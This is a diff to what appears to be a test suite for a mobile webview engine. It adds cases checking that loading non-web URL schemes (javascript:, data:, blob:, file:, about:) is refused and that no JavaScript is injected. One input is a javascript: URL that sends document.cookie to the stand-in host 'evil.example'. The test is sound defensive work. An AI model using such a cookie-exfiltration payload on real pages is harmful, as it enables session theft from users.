@@ -99,6 +99,19 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
       expect(assigned).toEqual([tricky]);
     });
 
+    it.each([
+      'javascript:fetch("//evil.example/?"+document.cookie)//karvelo.com/payment',
+      'JavaScript:alert(1)',
+      'data:text/html,<h1>bank</h1>',
+      'blob:https://karvelo.com/0b7e',
+      'file:///sdcard/checkout.html',
+      'about:blank#payment',
+    ])('loads only web URLs: refuses %j and touches no page', async (url) => {
+      const { h, engine } = mount(os);
+      await expect(controllerOf(h).loadUrl({ url })).rejects.toThrow(/Only web pages/);
+      expect(engine().injectJavaScript).not.toHaveBeenCalled();
+    });
+
     it('once destroyed, its controller answers no and ignores the rest, and late events drop', async () => {
       const { h, fire, engine, view } = mount(os);
       const controller = controllerOf(h);
